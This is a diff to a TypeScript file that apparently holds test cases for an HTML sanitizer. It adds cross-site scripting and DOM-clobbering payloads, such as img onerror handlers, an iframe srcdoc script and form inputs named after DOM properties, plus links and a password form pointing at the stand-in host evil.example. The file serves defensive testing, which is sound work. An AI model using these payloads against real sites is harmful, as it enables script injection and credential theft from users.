@@ -47,6 +47,13 @@ export const ATTACKS: Record<string, string> = {
         '<form action="https://evil.example/"><input name=password type=password><button>Sign in</button></form>',
     'a form that hides its own names':
         '<form onclick=hit()><input name=nodeName><input name=attributes><input name=parentNode><img src=x onerror=hit()></form>',
+    'a form that hides its content':
+        '<form><input type=hidden name=children><input type=hidden name=children><p><iframe srcdoc="<script>parent.hit()</script>"></iframe></p></form>',
+    'a form that hides its tag':
+        '<b><form onclick=hit()><input name=children><input name=localName><input name=outerHTML><input name=replaceWith><img src=x onerror=hit()></form></b>',
+    'a link around a film': '<a href="https://evil.example/"><video></video></a>',
+    'a link around an anchor': '<a href="https://evil.example/"><table><tr><td><a>a</a></td></tr></table></a>',
+    'a link without an address': '<a href="">a</a>',
     // Other looks.
     'a sheet from elsewhere': '<link rel=stylesheet href="https://evil.example/a.css"><p>a</p>',
     'a sheet for everything':
